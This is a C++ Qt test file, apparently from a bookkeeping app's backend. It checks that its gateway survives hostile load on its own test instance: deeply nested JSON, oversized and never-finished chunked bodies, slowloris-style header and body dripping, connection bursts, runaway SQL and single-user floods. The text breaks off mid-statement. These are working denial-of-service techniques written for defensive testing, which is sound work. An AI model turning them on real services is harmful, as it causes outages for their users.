// telmora-test: backend
// The gateway under hostile input, on an instance of this test's own (it restarts PostgreSQL,
// trips the sign-in limits and sends bodies meant to exhaust it): deep JSON, oversized and
// chunked bodies, slow clients, runaway statements, one user's flood of requests, bursts of
// connections, the limiter and its races, and a database restart.
#include "support/GatewaySocket.h"
#include "support/TestBackend.h"

#include <QDir>
#include <QElapsedTimer>
#include <QJsonArray>
#include <QJsonObject>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QThread>
#include <QUuid>
#include <QtTest>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cerrno>
#include <memory>
#include <mutex>
#include <thread>
#include <vector>

namespace {

// Run once by initTestCase, since these plain create statements would fail on a second run against
// the same data. The policy on lim_parents shows a row only to its owner, while lim_children is
// open to the role authenticated. The foreign key between the two is what lets a select embed them
// in each other. lim_hold takes a transaction lock, so a call keeps its key until its statement
// ends. The trigger returns old for a removal, because new is null there and a null result would
// silently skip the row instead of letting it go.
const char* kSchema = R"(
create table lim_parents (id uuid primary key default gen_random_uuid(), owner_id uuid not null, name text);
create table lim_children (id uuid primary key default gen_random_uuid(),
  parent_id uuid not null references lim_parents (id), name text);
alter table lim_parents enable row level security;
alter table lim_children enable row level security;
grant select, insert, update, delete on lim_parents, lim_children to authenticated;
create policy own on lim_parents to authenticated using (owner_id = (select auth.uid()))
  with check (owner_id = (select auth.uid()));
create policy own on lim_children to authenticated using (true);
create function lim_echo(_v json) returns json language sql as $$ select _v $$;
create function lim_sleep(_s float8) returns int language sql as $$ select 1 from pg_sleep(_s) $$;
-- Holds a lock for a while, as a long posting holds its key while others of the same key wait.
create function lim_hold(_key bigint, _s float8) returns int language plpgsql as $$
begin
  perform pg_advisory_xact_lock(_key);
  perform pg_sleep(_s);
  return 1;
end $$;
grant execute on function lim_echo(json), lim_sleep(float8), lim_hold(bigint, float8) to authenticated;
-- A rule on stored files, as the application's migrations may add.
create function lim_keep_kept() returns trigger language plpgsql as $$
begin
  if old.name like '%/kept/%' then
    raise exception 'Filen hör till ett bokfört kvitto och kan inte tas bort.' using errcode = 'P0001', hint = 'telmora.refusal';
  end if;
  return case when tg_op = 'DELETE' then old else new end;
end $$;
create trigger lim_keep_kept before update or delete on storage.objects for each row execute function lim_keep_kept();
)";

// The certificate the gateway of this test's instance serves with.
QString gatewayCertificate;

// One HTTP/1.1 exchange over a TLS connection of its own, from a chosen loopback source address.
class Raw {
public:
    ~Raw() { close(); }
    bool open(int port, const char* source = "127.0.0.1")
    {
        const int fd = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in from{};
        from.sin_family = AF_INET;
        ::inet_pton(AF_INET, source, &from.sin_addr);
        sockaddr_in to{};
        to.sin_family = AF_INET;
        to.sin_port = htons(quint16(port));
        ::inet_pton(AF_INET, "127.0.0.1", &to.sin_addr);
        if (fd < 0)
            return false;
        // The descriptor is handed over before bind and connect, so a failure in either leaves it
        // with tls_ and needs no clean-up of its own here.
        tls_ = std::make_unique<GatewaySocket>(fd, gatewayCertificate);
        if (::bind(fd, reinterpret_cast<sockaddr*>(&from), sizeof from) != 0
            || ::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0 || !tls_->handshake())
            return false;
        // Read as far as there is something: a record without data (a session ticket) is no answer.
        ::fcntl(fd, F_SETFL, ::fcntl(fd, F_GETFL) | O_NONBLOCK);
        return true;
    }
    void close() { tls_.reset(); }
    // A write may take only part of the bytes, so this goes on from where the last one stopped.
    // False means that the peer got some unknown part of them; callers that flood the gateway then
    // go on to read, since an answer may already have arrived.
    bool send(const QByteArray& bytes)
    {
        qsizetype done = 0;
        while (done < bytes.size()) {
            ssize_t n = tls_->send(bytes.constData() + done, size_t(bytes.size() - done));
            if (n <= 0) return false;
            done += n;
        }
        return true;
    }
    // True when there is something to read, which may also be the end of the connection. Bytes
    // that the TLS layer has already taken off the socket no longer make poll report it, so
    // pending is asked first. Senders of large bodies use this to stop as soon as the gateway has
    // spoken.
    bool answered() const
    {
        pollfd p{tls_->fd(), POLLIN, 0};
        return tls_->pending() || ::poll(&p, 1, 0) > 0;
    }
    // True when the server closed the connection within the time.
    bool closedWithin(int ms)
    {
        QElapsedTimer t;
        t.start();
        char buf[4096];
        while (t.elapsed() < ms) {
            pollfd p{tls_->fd(), POLLIN, 50};
            if (tls_->pending() || ::poll(&p, 1, 50) > 0) {
                // What arrives is thrown away, so an answer sent before the closing does not count
                // as a closing, and cannot be read afterwards.
                ssize_t n = tls_->recv(buf, sizeof buf);
                // Zero is an orderly end and an error other than EAGAIN a broken connection; both
                // count as closed. EAGAIN only says that the record held no data for us, so the
                // wait goes on.
                if (n == 0 || (n < 0 && errno != EAGAIN)) return true;
            }
        }
        return false;
    }
    // Status and body of the answer (status 0: none within the time).
    TestBackend::Reply read(int ms = 10000)
    {
        TestBackend::Reply reply;
        QByteArray in;
        QElapsedTimer t;
        t.start();
        // -1 means not known yet. The header end is searched for until it is found once, and the
        // length is set at that same moment.
        qsizetype headerEnd = -1, length = -1;
        while (t.elapsed() < ms) {
            pollfd p{tls_->fd(), POLLIN, 0};
            if (!tls_->pending() && ::poll(&p, 1, 50) <= 0) continue;
            char buf[65536];
            ssize_t n = tls_->recv(buf, sizeof buf);
            if (n < 0 && errno == EAGAIN) continue;
            if (n <= 0) break;
            in.append(buf, n);
            if (headerEnd < 0 && (headerEnd = in.indexOf("\r\n\r\n")) >= 0) {
                const QByteArray head = in.left(headerEnd).toLower();
                qsizetype at = head.indexOf("content-length:");
                // The headers are in lower case by now, so the name matches however the server
                // spells it; 15 is the length of "content-length:". An answer without that header
                // counts as having an empty body, so reading stops at the end of its headers.
                length = at < 0 ? 0 : head.mid(at + 15, head.indexOf("\r\n", at) - at - 15).trimmed().toLongLong();
            }
            // The 4 is the blank line that ends the headers. With headers of 120 bytes and a
            // length of 27, the answer is whole at 151 bytes; waiting for the connection to close
            // instead would cost the full time on a connection kept open.
            if (headerEnd >= 0 && in.size() >= headerEnd + 4 + length) break;
        }
        if (headerEnd < 0) return reply;
        // In "HTTP/1.1 413 ..." the code is the three characters from offset 9. If the time ran
        // out or the connection ended inside the body, the status is still given, with as much of
        // the body as came. No headers are filled in, so cases that look at Retry-After ask
        // through backend->request instead.
        reply.status = in.mid(9, 3).toInt();
        reply.body = in.mid(headerEnd + 4);
        return reply;
    }

private:
    // Null before open and after close. The methods that send and read use it without a check, so
    // they may only be called once open has answered true.
    std::unique_ptr<GatewaySocket> tls_;
};

// nested(3) is "[[[]]]": valid JSON whose size is only twice its depth, so 48000 levels take 96000
// bytes.
QByteArray nested(int depth) { return QByteArray(depth, '[') + QByteArray(depth, ']'); }

// The resident memory of the process named in the pid file, in KiB, or -1 when it cannot be read.
// Callers compare two readings around a load, so the gateway must be the same process at both.
long rssKiB(const QString& pidFile)
{
    QFile f(pidFile);
    if (!f.open(QIODevice::ReadOnly)) return -1;
    QFile status("/proc/" + QString::fromLatin1(f.readAll().trimmed()) + "/status");
    if (!status.open(QIODevice::ReadOnly)) return -1;
    // The line looks like "VmRSS:     5120 kB": the six characters of the name are cut off, the
    // padding trimmed, and the first word, 5120, is the number.
    for (const QByteArray& line : status.readAll().split('\n'))
        if (line.startsWith("VmRSS:"))
            return line.mid(6).trimmed().split(' ').value(0).toLong();
    return -1;
}

// Opens n connections at once (without waiting for any), sends each a request once it is
// connected and answers how many were answered 200 before the deadline.
int burstAnswered(int port, int n, const QByteArray& request, int ms)
{
    // A peer goes from connecting to handshake (sent) to waiting for its answer (shaken) and ends
    // as done, whether it succeeded or not. Only done takes it out of the polling.
    struct Peer {
        std::unique_ptr<GatewaySocket> tls;
        bool shaken = false, sent = false, done = false;
        QByteArray in;
    };
    // Sized once and never grown: the polling loop keeps pointers to these elements, which a
    // reallocation would leave dangling.
    std::vector<Peer> peers(static_cast<size_t>(n));
    sockaddr_in to{};
    to.sin_family = AF_INET;
    to.sin_port = htons(quint16(port));
    ::inet_pton(AF_INET, "127.0.0.1", &to.sin_addr);
    for (auto& p : peers) {
        const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
        if (fd >= 0)
            p.tls = std::make_unique<GatewaySocket>(fd, gatewayCertificate);
        // A connect on a non-blocking socket normally answers EINPROGRESS and finishes later.
        // Anything else that fails ends the peer here, which also keeps the loop below from using
        // the tls of a peer that never got a socket.
        if (fd < 0 || (::connect(fd, reinterpret_cast<sockaddr*>(&to), sizeof to) != 0 && errno != EINPROGRESS))
            p.done = true;
    }
    QElapsedTimer t;
    t.start();
    int answered = 0;
    for (;;) {
        std::vector<pollfd> fds;
        std::vector<Peer*> of;
        for (auto& p : peers)
            if (!p.done) {
                // Until the handshake has begun, writability is awaited, because that is how poll
                // reports a finished connect. During the handshake the TLS layer decides the
                // direction, and after it only the answer is awaited. Asking for POLLOUT
                // throughout would make poll return at once and the loop spin.
                const bool out = !p.shaken ? p.tls->wantsWrite() || !p.sent : false;
                fds.push_back(pollfd{p.tls->fd(), short(out ? POLLOUT : POLLIN), 0});
                of.push_back(&p);
            }
        if (fds.empty() || t.elapsed() > ms)
            break;
        if (::poll(fds.data(), fds.size(), 100) <= 0)
            continue;
        for (size_t i = 0; i < fds.size(); ++i) {
            Peer& p = *of[i];
            if (!fds[i].revents)
                continue;
            if (!p.shaken) {
                // sent marks a handshake begun: the socket is connected.
                int error = 0;
                // Writable may also mean that the connect failed, and SO_ERROR tells the two
                // apart. Reading it clears it, so on later rounds it is 0 unless something new
                // went wrong.
                socklen_t len = sizeof error;
                ::getsockopt(p.tls->fd(), SOL_SOCKET, SO_ERROR, &error, &len);
                p.sent = error == 0;
                const int step = error == 0 ? p.tls->handshakeStep() : -1;
                p.done = step < 0;
                if (step == 1) {
                    p.shaken = true;
                    // The request must go out in a single write. A partial one ends the peer
                    // uncounted, since nothing here keeps the remainder for later.
                    p.done = p.tls->send(request.constData(), size_t(request.size())) != ssize_t(request.size());
                }
                continue;
            }
            char buf[4096];
            ssize_t got = p.tls->recv(buf, sizeof buf);
            if (got > 0) {
                // The answer is only gathered here and judged when the connection ends. The
                // request must therefore ask for "Connection: close": a connection kept open would
                // stay in the loop until the deadline and never be counted.
                p.in.append(buf, got);
                continue;
            }
            if (got < 0 && errno == EAGAIN)
                continue;
            p.done = true; // closed after the answer, or reset
            if (p.in.startsWith("HTTP/1.1 200"))
                ++answered;
        }
    }
    return answered;
}

} // namespace

class tst_GatewayLimits : public QObject {
    Q_OBJECT

    QTemporaryDir dir;
    // The folder data holds what the cases read directly: gateway.pid, gateway.log and
    // backend.conf. The key is handed to each start, so requests built from it remain valid after
    // the gateway is started again.
    QString data, envFile, key;
    // Replaced on each startInstance, so no case should keep a pointer or reference to it over a
    // restart.
    std::unique_ptr<TestBackend> backend;
    QString user, email, token;
    QString otherToken; // a second owner's
    // Chosen by the script at each start and taken from the backend's URL; the Raw connections
    // depend on it being current.
    int port = 0;

    struct Run {
        int exitCode = -1;
        QString out, err;
    };
    // Runs a program to its end with its input closed, so one that asks a question meets end of
    // input instead of waiting for an answer. A program ended by a signal gives exit code -1,
    // which no check for 0 can mistake for success.
    static Run run(const QString& program, const QStringList& args, const QString& folder = {})
    {
        QProcess p;
        p.setWorkingDirectory(folder);
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("TELMORA_BUILD_DIR", TELMORA_BINARY_DIR);
        p.setProcessEnvironment(env);
        p.start(program, args);
        p.closeWriteChannel();
        p.waitForFinished(180000);
        return {p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1, QString::fromUtf8(p.readAllStandardOutput()),
                QString::fromUtf8(p.readAllStandardError())};
    }
    static Run script(const QStringList& args) { return run(QString(TELMORA_SOURCE_DIR) + "/scripts/backend", args); }

    // Starts (or starts again) the gateway of this test's instance and points `backend` at it.
    void startInstance()
    {
        const QString gateway = QString(TELMORA_BINARY_DIR) + "/backend/gateway/telmora-backend";
        Run start = script({"start", "--data", data, "--port", "auto", "--ephemeral", "--gateway", gateway, "--key", key,
                            "--env-file", envFile});
        // A failed check leaves only this function, not the case that called it; backend, port and
        // certificate then stay as they were.
        QVERIFY2(start.exitCode == 0, qPrintable(start.err));
        // The variable points at this instance only while the TestBackend is constructed, and then
        // gets its earlier value back, so that it does not stay redirected for whatever reads it
        // later.
        const QByteArray shared = qgetenv("TELMORA_TEST_BACKEND_DIR");
        qputenv("TELMORA_TEST_BACKEND_DIR", dir.path().toLocal8Bit());
        backend = std::make_unique<TestBackend>();
        qputenv("TELMORA_TEST_BACKEND_DIR", shared);
        port = QUrl(backend->url()).port();
        // Raw::open and burstAnswered read this global, so a connection can only be opened after
        // the first start has come this far.
        gatewayCertificate = backend->certificatePath();
    }
    void stopGateway()
    {
        QFile f(data + "/gateway.pid");
        QVERIFY(f.open(QIODevice::ReadOnly));
        const QString pid = QString::fromLatin1(f.readAll().trimmed());
        QCOMPARE(run("kill", {pid}).exitCode, 0);
        // Waits up to 100 times 100 ms, ten seconds, for the process to vanish from /proc. kill
        // only sends the signal, and a start right after it could still meet the old gateway.
        for (int i = 0; i < 100 && QFile::exists("/proc/" + pid); ++i)
            QThread::msleep(100);
    }
    TestBackend::Reply health() { return backend->request("GET", "/auth/v1/health", backend->apiHeaders()); }
    TestBackend::Reply signIn(const QString& address, const QString& password, const char* source = "127.0.0.1",
                              int ms = 10000)
    {
        // Goes through Raw because the source address is what the limiter tells clients apart by.
        // A connection that cannot be opened gives a reply with the default status, and so does
        // one left unanswered for ms, which callers with a long queue ahead of them raise.
        Raw raw;
        if (!raw.open(port, source)) return {};
        const QByteArray body = QJsonDocument(QJsonObject{{"email", address}, {"password", password}})
                                    .toJson(QJsonDocument::Compact);
        // The length counts the bytes of the UTF-8 body, not its characters: "rätt lösen" is 10
        // characters but 12 bytes, and a length two short would cut off the end of the JSON.
        raw.send("POST /auth/v1/token?grant_type=password HTTP/1.1\r\nHost: x\r\napikey: " + key.toUtf8()
                 + "\r\nContent-Type: application/json\r\nContent-Length: " + QByteArray::number(body.size())
                 + "\r\n\r\n" + body);
        return raw.read(ms);
    }
    TestBackend::Reply link(const QString& address, const char* source)
    {
        Raw raw;
        if (!raw.open(port, source)) return {};
        // create_user is false, so asking for an unknown address makes no account. The cases on
        // limits and timing still expect 200 for such an address, the same as for a known one.
        const QByteArray body = QJsonDocument(QJsonObject{{"email", address}, {"create_user", false},
                                                          {"code_challenge", QString(43, 'c')},
                                                          {"code_challenge_method", "s256"},
                                                          {"redirect_to", "telmora-native://app/dashboard"}})
                                    .toJson(QJsonDocument::Compact);
        raw.send("POST /auth/v1/otp HTTP/1.1\r\nHost: x\r\napikey: " + key.toUtf8()
                 + "\r\nContent-Type: application/json\r\nContent-Length: " + QByteArray::number(body.size())
                 + "\r\n\r\n" + body);
        return raw.read();
    }
    // Ends after a header line and not with the blank line, so that callers can add the headers of
    // their body; they must send the blank line themselves. When signedIn is false the publishable
    // key also stands as the bearer, which makes the request anonymous yet not keyless.
    QByteArray head(const QByteArray& method, const QByteArray& target, bool signedIn = true) const
    {
        return method + " " + target + " HTTP/1.1\r\nHost: x\r\napikey: " + key.toUtf8() + "\r\nAuthorization: Bearer "
               + (signedIn ? token : key).toUtf8() + "\r\n";
    }

private slots:
    void initTestCase()
    {
        QVERIFY(dir.isValid());
        data = dir.path() + "/data";
        envFile = dir.path() + "/env.json";
        // Asked from a TestBackend made before startInstance, so it is the key of the backend the
        // environment names at that point; this test's instance is then started with the same one.
        key = TestBackend().publishableKey();
        startInstance();
        backend->exec(kSchema);
        email = TestBackend::uniqueEmail("limits");
        user = backend->createUser(email, "rätt lösen");
        token = backend->accessToken(email, "rätt lösen");
        const QString other = TestBackend::uniqueEmail("limits-second");
        backend->createUser(other, "rätt lösen");
        // Used where one user's load must not slow down another's reads, which needs a token of a
        // different account.
        otherToken = backend->accessToken(other, "rätt lösen");
    }
    // Resets the instance by its data folder, which has to happen while dir still exists: the
    // temporary folder is removed when the test object goes.
    void cleanupTestCase() { script({"reset", "--yes", "--data", data}); }
    // A gateway that a case brought down is started again, so that each case shows its own fault.
    void init()
    {
        // QtTest calls init before each case and each data row, so a gateway lost in one row is
        // back for the next. The restart keeps the data, so the schema, the users and their tokens
        // remain in use.
        if (health().status != 200)
            startInstance();
    }

    void deepBodiesAreRefused_data()
    {
        QTest::addColumn<QByteArray>("method");
        QTest::addColumn<QByteArray>("target");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<int>("status");
        // About 96 kB: small in bytes, so what is refused is the depth, and the expected status is
        // 400 rather than the 413 of an oversized body. The last row shows the boundary: the
        // object counts as one level, so 63 arrays inside it make exactly 64.
        const QByteArray deep = "{\"name\": " + nested(48000) + "}";
        QTest::newRow("insert") << QByteArray("POST") << QByteArray("/rest/v1/lim_parents") << deep << 400;
        QTest::newRow("update") << QByteArray("PATCH") << QByteArray("/rest/v1/lim_parents?name=eq.x") << deep << 400;
        QTest::newRow("function") << QByteArray("POST") << QByteArray("/rest/v1/rpc/lim_echo")
                                  << "{\"_v\": " + nested(48000) + "}" << 400;
        QTest::newRow("sign-in") << QByteArray("POST") << QByteArray("/auth/v1/token?grant_type=password")
                                 << "{\"email\": " + nested(30000) + "}" << 400;
        QTest::newRow("storage removal") << QByteArray("DELETE") << QByteArray("/storage/v1/object/bookkeeping-documents")
                                         << "{\"prefixes\": " + nested(30000) + "}" << 400;
        // At the limit a value still passes.
        QTest::newRow("64 levels") << QByteArray("POST") << QByteArray("/rest/v1/rpc/lim_echo")
                                   << "{\"_v\": " + nested(63) + "}" << 200;
    }
    void deepBodiesAreRefused()
    {
        QFETCH(QByteArray, method);
        QFETCH(QByteArray, target);
        QFETCH(QByteArray, body);
        QFETCH(int, status);
        auto r = backend->request(method, target, backend->apiHeaders(token), body);
        QCOMPARE(r.status, status);
        // Asked after each row because a parser that recurses could answer badly or bring the
        // process down, and the status of the request alone would not show that the gateway lives
        // on.
        QCOMPARE(health().status, 200);
    }

    void oversizedBodiesAreRefusedAsTheyArrive_data()
    {
        QTest::addColumn<QByteArray>("head");
        // Both sizes are in MiB. A declared row sends headers only, so its refusal has to come
        // from the announced length; a chunked row announces nothing, so the gateway has to count
        // what arrives.
        QTest::addColumn<qint64>("declared"); // -1: chunked
        QTest::addColumn<qint64>("sent");
        QTest::addColumn<int>("status");
        QTest::newRow("chunked upload") << head("POST", "/storage/v1/object/bookkeeping-documents/" + user.toUtf8() + "/big.bin")
                                        << qint64(-1) << qint64(80) << 413;
        QTest::newRow("declared upload") << head("POST", "/storage/v1/object/bookkeeping-documents/" + user.toUtf8() + "/big.bin")
                                         << qint64(100) << qint64(0) << 413;
        QTest::newRow("anonymous chunked") << head("POST", "/rest/v1/rpc/lim_echo", false) << qint64(-1) << qint64(48) << 413;
        QTest::newRow("anonymous declared") << head("POST", "/rest/v1/rpc/lim_echo", false) << qint64(48) << qint64(0) << 413;
        QTest::newRow("chunked sign-in") << head("POST", "/auth/v1/token?grant_type=password", false) << qint64(-1)
                                         << qint64(48) << 413;
        QTest::newRow("signed-in chunked") << head("POST", "/rest/v1/lim_parents") << qint64(-1) << qint64(48) << 413;
        // Without a key the answer is 401 though the announced 48 MiB is the size refused with 413
        // two rows up: who is asking is settled before how much. The anonymous upload below gets
        // its 401 for a single MiB in the same way.
        QTest::newRow("no key") << QByteArray("POST /rest/v1/rpc/lim_echo HTTP/1.1\r\nHost: x\r\n") << qint64(48)
                                << qint64(0) << 401;
        QTest::newRow("anonymous upload") << head("POST", "/storage/v1/object/bookkeeping-documents/x/y.bin", false)
                                          << qint64(1) << qint64(0) << 401;
    }
    void oversizedBodiesAreRefusedAsTheyArrive()
    {
        QFETCH(QByteArray, head);
        QFETCH(qint64, declared);
        QFETCH(qint64, sent);
        QFETCH(int, status);
        const QString pidFile = data + "/gateway.pid";
        const long before = rssKiB(pidFile);
        Raw raw;
        QVERIFY(raw.open(port));
        const QByteArray mib(1 << 20, '7');
        if (declared < 0) {
            QVERIFY(raw.send(head + "Content-Type: application/octet-stream\r\nTransfer-Encoding: chunked\r\n\r\n"));
            // A chunk is its size in hex, the data and a line end: 1048576 bytes are written as
            // "100000". The closing chunk of size 0 is never sent, so the gateway cannot take the
            // body as finished and must refuse it midway.
            const QByteArray chunk = QByteArray::number(mib.size(), 16) + "\r\n" + mib + "\r\n";
            // A failed send only ends the loop, since the gateway may have answered and closed
            // while the chunk was under way; the read below decides.
            for (qint64 i = 0; i < sent && !raw.answered(); ++i)
                if (!raw.send(chunk)) break;
        } else {
            QVERIFY(raw.send(head + "Content-Type: application/octet-stream\r\nContent-Length: "
                             + QByteArray::number(declared << 20) + "\r\n\r\n"));
        }
        // Answered without waiting for (or holding) the rest of the body.
        auto r = raw.read(5000);
        QCOMPARE(r.status, status);
        // The limit is 64 MiB of growth, less than the 80 MiB the largest row may send, so a
        // gateway that held that whole body would go past it.
        QVERIFY2(rssKiB(pidFile) - before < 64 * 1024, qPrintable(QString::number(rssKiB(pidFile) - before)));
        // A refused upload must leave no row behind. The pattern covers the path of both upload
        // rows and is harmless for the others.
        QCOMPARE(backend->exec("select count(*) from storage.objects where name like '%big.bin'").value(0).value(0),
                 QString("0"));
        QCOMPARE(health().status, 200);
    }

    void manyBodiesAtOnceKeepMemoryBounded()
    {
        const QString pidFile = data + "/gateway.pid";
        const long before = rssKiB(pidFile);
        std::vector<std::thread> senders;
        // The threads only count, and the check comes after the join: a failing QtTest macro
        // inside a lambda would leave that lambda and not the case.
        std::atomic<int> refused{0};
        for (int i = 0; i < 8; ++i)
            senders.emplace_back([&] {
                Raw raw;
                if (!raw.open(port)) return;
                raw.send(head("POST", "/rest/v1/rpc/lim_echo", false) + "Content-Length: " + QByteArray::number(48 << 20)
                         + "\r\n\r\n");
                const QByteArray mib(1 << 20, '[');
                for (int k = 0; k < 48 && !raw.answered(); ++k)
                    if (!raw.send(mib)) break;
                if (raw.read(5000).status == 413) ++refused;
            });
        for (auto& t : senders) t.join();
        QCOMPARE(refused.load(), 8);
        // Eight bodies of 48 MiB are 384 MiB together, so the same 64 MiB as for one body shows
        // that the bound holds for the gateway as a whole and not per connection.
        QVERIFY2(rssKiB(pidFile) - before < 64 * 1024, qPrintable(QString::number(rssKiB(pidFile) - before)));
    }

    void slowClientsDoNotStopService()
    {
        std::vector<std::unique_ptr<Raw>> slow;
        for (int i = 0; i < 200; ++i) {
            auto raw = std::make_unique<Raw>();
            QVERIFY(raw->open(port));
            // A request line without the blank line that ends the headers, so each of the 200
            // connections holds a request that is not complete.
            QVERIFY(raw->send("GET /auth/v1/health HTTP/1.1\r\n"));
            slow.push_back(std::move(raw));
        }
        QElapsedTimer since;
        since.start();
        for (int round = 0; round < 4; ++round) {
            // The results are ignored on purpose: the rounds last about eight seconds, and the
            // gateway may cut some of these clients off meanwhile. What counts is that the health
            // request of each round is quick.
            for (auto& raw : slow) raw->send("X-Slow: " + QByteArray::number(round) + "\r\n");
            QElapsedTimer t;
            t.start();
            auto r = health();
            QCOMPARE(r.status, 200);
            QVERIFY2(t.elapsed() < 1000, qPrintable(QString::number(t.elapsed()) + " ms"));
            QThread::msleep(2000);
        }
        // Headers that never end are cut off at their deadline.
        Raw dripping;
        QVERIFY(dripping.open(port));
        QVERIFY(dripping.send("GET /auth/v1/health HTTP/1.1\r\n"));
        QElapsedTimer t;
        t.start();
        bool closed = false;
        while (!closed && t.elapsed() < 14000) {
            // One header a second, paced by the wait in closedWithin, so the connection is never
            // idle for long. An idle timeout alone would not end it; only a deadline counted for
            // the headers as a whole does.
            dripping.send("X-Slow: 1\r\n");
            closed = dripping.closedWithin(1000);
        }
        QVERIFY2(closed, "a client that never ends its headers keeps its connection");
    }

    // A body that comes a byte at a time is ended within seconds of its start, long before the
    // request's own deadline: so is a sign-in that announces a body it hardly sends.
    void slowBodiesEnd()
    {
        Raw slow;
        QVERIFY(slow.open(port));
        QVERIFY(slow.send("POST /auth/v1/token?grant_type=password HTTP/1.1\r\nHost: x\r\napikey: " + key.toUtf8()
                          + "\r\nContent-Type: application/json\r\nContent-Length: 2048\r\n\r\n"));
        QElapsedTimer t;
        t.start();
        bool closed = false;
        while (!closed && t.elapsed() < 15000) {
            // At about a byte a second the announced 2048 bytes would take over half an hour,
            // while the steady trickle keeps the connection from looking idle.
            slow.send("{");
            closed = slow.closedWithin(1000);
        }
        // The loop runs to 15 seconds but 12 is the limit, so a failure shows whether the
        // connection was closed late or not at all.
        QVERIFY2(closed && t.elapsed() < 12000, qPrintable(QString::number(t.elapsed()) + " ms"));
    }

    // As many connections at once as the gateway serves are all taken in and answered.
    void aBurstOfConnectionsIsAnswered()
    {
        const QByteArray request = "GET /auth/v1/health HTTP/1.1\r\nHost: x\r\napikey: " + key.toUtf8()
                                   + "\r\nConnection: close\r\n\r\n";
        // The second round finds the gateway just after it has served the first 500, so
        // connections that were not given up in time would show as missing answers.
        for (int round = 0; round < 2; ++round)
            QCOMPARE(burstAnswered(port, 500, request, 20000), 500);
    }

    void runawayStatementsEnd()
    {
        // Owned by the signed-in user, since the row policy would otherwise hide the parent and
        // the embedded selects would have nothing to go through.
        const QString parent = backend->exec("insert into lim_parents (owner_id, name) values ($1, 'p') returning id", {user})
                                   .value(0).value(0);
        backend->exec("insert into lim_children (parent_id, name) values ($1, 'c')", {parent});
        auto select = [&](const QString& s) {
            return backend->request("GET", "/rest/v1/lim_parents?select=" + s, backend->apiHeaders(token));
        };
        // Three embedded levels are accepted and the next select adds a fourth, which is refused
        // with 400. The two tables refer to each other, so without a bound a short address could
        // ask for joins of any depth.
        QCOMPARE(select("*,lim_children(*,lim_parents(*,lim_children(*)))").status, 200);
        auto deep = select("*,lim_children(*,lim_parents(*,lim_children(*,lim_parents(*))))");
        QCOMPARE(deep.status, 400);
        QCOMPARE(deep.json().object().value("code").toString(), QString("PGRST100"));

        // A statement ends at the API roles' timeout, without PostgreSQL's text in the answer.
        QElapsedTimer t;
        t.start();
        auto slow = backend->request("POST", "/rest/v1/rpc/lim_sleep", backend->apiHeaders(token), R"({"_s": 30})");
        // The statement asks for 30 seconds, so an answer within 15 can only come from its being
        // ended early. 57014 is PostgreSQL's code for a cancelled query.
        QVERIFY2(t.elapsed() < 15000, qPrintable(QString::number(t.elapsed())));
        QCOMPARE(slow.status, 500);
        QCOMPARE(slow.json().object().value("code").toString(), QString("57014"));
        QVERIFY(!slow.body.contains("canceling statement"));

        // A client that leaves has its statement cancelled at once.
        Raw raw;
        QVERIFY(raw.open(port));
        // Six seconds is long enough to tell cancelling from finishing: the client leaves after
        // about half a second and the count is taken about 1.5 seconds later, when an uncancelled
        // statement would still be running.
        const QByteArray body = R"({"_s": 6})";
        QVERIFY(raw.send(head("POST", "/rest/v1/rpc/lim_sleep") + "Content-Type: application/json\r\nContent-Length: "
                         + QByteArray::number(body.size()) + "\r\n\r\n" + body));
        QThread::msleep(500);
        // The counting query holds the text lim_sleep itself, so without leaving out its own
        // backend it would find itself and never answer 0.
        const QString running = "select count(*) from pg_stat_activity where state = 'active' and query like '%lim_sleep%' "
                                "and pid <> pg_backend_pid()";
        QCOMPARE(backend->exec(running).value(0).value(0), QString("1"));
        raw.close();
        QThread::msleep(1500);
        QCOMPARE(backend->exec(running).value(0).value(0), QString("0"));
    }

    // One user's requests past their share of the database connections wait a bounded time,
    // then answer 503 with Retry-After, while theirs that run go on to the end.
    void waitingForAConnectionIsBounded()
    {
        constexpr int kRequests = 30;
        std::vector<std::thread> requests;
        std::mutex m;
        QList<QPair<TestBackend::Reply, qint64>> replies;
        for (int i = 0; i < kRequests; ++i)
            requests.emplace_back([&] {
                QElapsedTimer t;
                t.start();
                auto r = backend->request("POST", "/rest/v1/rpc/lim_sleep", backend->apiHeaders(token), R"({"_s": 7})");
                // The replies come from 30 threads, so appending needs the lock. They are checked
                // only after the join, where a failing check can end the case.
                std::lock_guard lock(m);
                replies.append({r, t.elapsed()});
            });
        QThread::msleep(2000);
        // Counted after two seconds, when the requests have had time to arrive and none of the
        // seven-second statements can have ended, so this is how many of this user's run side by
        // side.
        const int running = backend->exec("select count(*) from pg_stat_activity where state = 'active' "
                                          "and query like '%lim_sleep%' and pid <> pg_backend_pid()")
                                .value(0).value(0).toInt();
        for (auto& t : requests) t.join();
        // No user holds more than half of the pool (48 connections).
        QVERIFY2(running >= 1 && running <= 24, qPrintable(QString::number(running)));
        int ran = 0, busy = 0;
        for (const auto& [r, ms] : replies) {
            if (r.status == 200) {
                ++ran;
            } else {
                QCOMPARE(r.status, 503);
                QVERIFY2(r.header("retry-after").toInt() >= 1, r.header("retry-after").constData());
                QCOMPARE(r.json().object().value("code").toString(), QString("PGRST003"));
                // Answered before the running ones ended: the wait is bounded, not as long as theirs.
                QVERIFY2(ms < 6800, qPrintable(QString::number(ms) + " ms"));
                ++busy;
            }
        }
        // A request that reached the gateway after the count could still have taken a free share.
        QVERIFY2(ran >= running && ran <= 24, qPrintable(QString::number(ran)));
        // Each request ends as one or the other: with 24 let through, the remaining 6 must have
        // been told to come back, and none may be lost.
        QCOMPARE(ran + busy, kRequests);
    }

    // One user's long request holds a lock that sixty more of theirs wait for, as repeated
    // postings of one key would; another user's reads still answer at once.
    void oneUserDoesNotStallAnother()
    {
        // Hides the member key inside this case: here it is the number of the lock. It stays below
        // 2^30, so the upper half of the bigint is 0 and pg_locks shows the whole number in objid,
        // where the query below looks for it.
        const QByteArray key = QByteArray::number(QRandomGenerator::global()->bounded(1, 1 << 30));
        auto hold = [&](double seconds) {
            return backend->request("POST", "/rest/v1/rpc/lim_hold", backend->apiHeaders(token),
